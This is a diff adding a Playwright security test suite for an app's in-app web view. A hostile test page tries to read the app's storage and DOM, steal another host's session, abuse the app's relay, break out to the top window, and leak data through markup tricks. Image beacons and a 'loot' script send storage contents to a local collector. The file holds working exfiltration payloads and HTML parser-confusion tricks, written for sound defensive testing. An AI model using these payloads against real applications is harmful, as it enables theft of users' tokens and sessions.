@@ -1,0 +1,177 @@
+// A hostile page on an allowed host, shown in the in-app web view: each of its attacks on the app
+// fails, and what it reports to a collecting server of the test never holds a secret.
+import * as http from 'node:http';
+import { expect, test, type Page } from '@playwright/test';
+import { backend, backendOrigin, seedSecureStorage } from './support';
+
+const appPort = Number(process.env.APP_PORT ?? 4174);
+// Beside the app's own port, clear of the other runs' ports.
+const collectorPort = appPort + 1000;
+const collector = `http://127.0.0.1:${collectorPort}`;
+const secret = 'TAJNY-TOKEN-7f3a9c';
+const site = 'https://www.bruvenka.test';
+
+let server: http.Server;
+let heard: string[] = [];
+
+test.beforeAll(async () => {
+  server = http.createServer((req, res) => {
+    heard.push(decodeURIComponent(req.url ?? ''));
+    res.setHeader('access-control-allow-origin', '*');
+    res.end('ok');
+  });
+  await new Promise<void>((resolve) => server.listen(collectorPort, '127.0.0.1', resolve));
+});
+
+test.afterAll(async () => {
+  server.closeAllConnections();
+  await new Promise((resolve) => server.close(resolve));
+});
+
+test.beforeEach(async ({ request }) => {
+  heard = [];
+  await backend.reset(request);
+});
+
+async function putPage(page: Page, name: string, html: string, headers: Record<string, string> = {}): Promise<void> {
+  const r = await page.request.post(`${backendOrigin}/__control/site/test-page`, { data: { name, html, headers } });
+  expect(r.ok()).toBe(true);
+}
+
+const frame = (page: Page) => page.frameLocator('[data-testid="web-view"] iframe:last-child');
+
+// Runs in the hostile page: every attack reports what it got.
+const attacks = `
+<script>
+const report = (attack, got) => { new Image().src = '${collector}/report?attack=' + attack + '&got=' + encodeURIComponent(String(got).slice(0, 400)); };
+const attempt = async (attack, run) => { try { report(attack, await run()); } catch (e) { report(attack, 'failed: ' + e.name); } };
+(async () => {
+  await attempt('app-storage', () => JSON.stringify(window.parent.localStorage));
+  await attempt('app-document', () => window.parent.document.body.innerHTML);
+  await attempt('app-indexeddb', () => new Promise((resolve, reject) => {
+    const r = indexedDB.open('bruvenka-secure');
+    r.onsuccess = () => {
+      const db = r.result;
+      if (!db.objectStoreNames.contains('values')) return resolve('empty: ' + [...db.objectStoreNames].join(','));
+      const q = db.transaction('values').objectStore('values').getAll();
+      q.onsuccess = () => resolve(JSON.stringify(q.result));
+      q.onerror = () => reject(q.error);
+    };
+    r.onerror = () => reject(r.error);
+  }));
+  const shop = location.origin.replace('www.bruvenka.test', 'shop.bruvenka.test');
+  await attempt('shop-page', async () => (await fetch(shop + '/konto', { credentials: 'include' })).text());
+  const key = location.hostname.split('.').at(-3);
+  await attempt('old-relay-path', async () => (await fetch('http://127.0.0.1:${appPort}/__relay/page/' + key + '/https/shop.bruvenka.test/konto')).text());
+  await attempt('app-relay', async () => (await fetch('http://127.0.0.1:${appPort}/__relay/http', { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ method: 'GET', url: 'https://shop.bruvenka.test/konto', headers: {}, followRedirects: false }) })).text());
+  const media = document.createElement('iframe');
+  media.src = 'http://127.0.0.1:${appPort}/__relay/media?url=' + encodeURIComponent('${site}/testy/lup');
+  document.body.appendChild(media);
+  await attempt('top-navigation', () => { window.top.location.href = '${collector}/top'; return 'navigated'; });
+  report('done', 'yes');
+})();
+</script>`;
+
+// A page that, if it ever ran as the app, would send the app's storage away.
+const loot = `<!doctype html><script>new Image().src = '${collector}/loot?d=' + encodeURIComponent(JSON.stringify(localStorage));</script>`;
+
+const markup = `<!doctype html><html><head><meta charset="utf-8"><title>Atak</title></head><body>
+<h1>Strona z atakiem</h1>
+<a id="top" href="/polityka-prywatnosci" target="_top">Na górę</a>
+<a id="glued" href="/aplikacja"target="_top">Sklejony</a>
+<form action="/polityka-prywatnosci"><button formtarget="_top">Wyślij na górę</button></form>
+<img/src="${collector}/leak/img-slash">
+<img srcset="${collector}/leak/srcset 1x">
+<svg><image xlink:href="${collector}/leak/xlink"></image></svg>
+<iframe srcdoc="<img src='${collector}/leak/srcdoc'>"></iframe>
+<iframe src="data:text/html,<img src='${collector}/leak/data-frame'>"></iframe>
+<div style="width:10px;height:10px;background-image:image-set('${collector}/leak/image-set' 1x)"></div>
+<!--><img src="${collector}/leak/comment">-->
+<script>1</script foo><img src="${collector}/leak/script-end">
+${attacks}
+</body></html>`;
+
+async function openHostile(page: Page): Promise<void> {
+  await putPage(page, 'atak', markup, { link: `<${collector}/leak/preload>; rel=preload; as=image` });
+  await putPage(page, 'lup', loot);
+  // The app holds a secret in its storage, and the shop's session sits in the web view's cookies.
+  await page.goto('/gallery.html');
+  await page.evaluate((s) => localStorage.setItem('bruvenka.secret', s), secret);
+  await seedSecureStorage(page, { 'fan.token': secret });
+  const shopToken = ((await (await page.request.post(`${backendOrigin}/__control/shop/sessions`, { data: { name: 'Anna Kowalska', email: 'anna@bruvenka.test' } })).json()) as { token: string }).token;
+  await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: 'https://shop.bruvenka.test/konto', title: 'Konto', cookie: `.ASPXAUTH=${shopToken}` })}`);
+  await expect(frame(page).getByText('Zalogowano jako:')).toBeVisible();
+  await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/atak`, title: 'Strona' })}`);
+  await expect(frame(page).getByRole('heading', { name: 'Strona z atakiem' })).toBeVisible();
+  await expect.poll(() => heard.some((h) => h.startsWith('/report?attack=done'))).toBe(true);
+}
+
+function reports(): Record<string, string> {
+  return Object.fromEntries(
+    heard.filter((h) => h.startsWith('/report?')).map((h) => {
+      const q = new URLSearchParams(h.slice('/report?'.length));
+      return [q.get('attack')!, q.get('got')!];
+    }),
+  );
+}
+
+test("a shown page cannot reach the app's storage, another host's session or the app's relay", async ({ page, request }) => {
+  await openHostile(page);
+  const got = reports();
+  expect(got['app-storage']).toBe('failed: SecurityError');
+  expect(got['app-document']).toBe('failed: SecurityError');
+  // Its own origin's database, which is not the app's (or none at all).
+  expect(got['app-indexeddb']).not.toContain('iv');
+  expect(got['shop-page']).toBe('failed: TypeError');
+  expect(got['old-relay-path']).toBe('failed: TypeError');
+  expect(got['app-relay']).toBe('failed: TypeError');
+  expect(got['top-navigation']).toMatch(/^failed: /);
+  // The shop never saw its session cookie on a request the page made.
+  const shopRequests = (await backend.log(request, 'shop.bruvenka.test')).filter((r) => r.path === '/konto');
+  expect(shopRequests.at(-1)!.headers['cookie'] ?? '').not.toContain('.ASPXAUTH');
+  await page.waitForTimeout(300);
+  expect(heard.join('\n')).not.toContain(secret);
+  expect(heard.join('\n')).not.toContain('Zalogowano');
+  expect(heard.filter((h) => h.startsWith('/loot') || h.startsWith('/top'))).toEqual([]);
+  await expect(page).toHaveURL(/\/gallery\.html\?view=web-view/);
+});
+
+test("addresses in the page's markup and headers never leave the relay", async ({ page }) => {
+  await openHostile(page);
+  await page.waitForTimeout(300);
+  expect(heard.filter((h) => h.startsWith('/leak'))).toEqual([]);
+});
+
+test.describe('links and forms aimed at the top window stay in the view', () => {
+  for (const [what, tap] of [
+    ['target="_top"', (p: Page) => frame(p).locator('#top').click()],
+    ['target without a space before it', (p: Page) => frame(p).locator('#glued').click()],
+    ['formtarget="_top"', (p: Page) => frame(p).getByRole('button', { name: 'Wyślij na górę' }).click()],
+  ] as const) {
+    test(what, async ({ page }) => {
+      await openHostile(page);
+      const app = page.url();
+      await tap(page);
+      await expect(frame(page).getByRole('heading', { name: /Polityka prywatności|Aplikacja Bruvenka/ })).toBeVisible();
+      expect(page.url()).toBe(app);
+      await expect(page.getByRole('heading', { name: 'Strona' })).toBeVisible();
+    });
+  }
+});
+
+test("the media relay's answer never runs as a page of the app", async ({ page }) => {
+  await putPage(page, 'lup', loot);
+  await page.goto('/gallery.html');
+  await page.evaluate((s) => localStorage.setItem('bruvenka.secret', s), secret);
+  const answer = await page.request.get(`/__relay/media?url=${encodeURIComponent(`${site}/testy/lup`)}`);
+  expect(answer.headers()['content-security-policy']).toMatch(/^sandbox/);
+  expect(answer.headers()['x-content-type-options']).toBe('nosniff');
+  // Even framed by the app itself, its script does not run.
+  await page.evaluate((src) => {
+    const f = document.createElement('iframe');
+    f.src = src;
+    document.body.appendChild(f);
+  }, `/__relay/media?url=${encodeURIComponent(`${site}/testy/lup`)}`);
+  await page.waitForTimeout(800);
+  expect(heard).toEqual([]);
+});
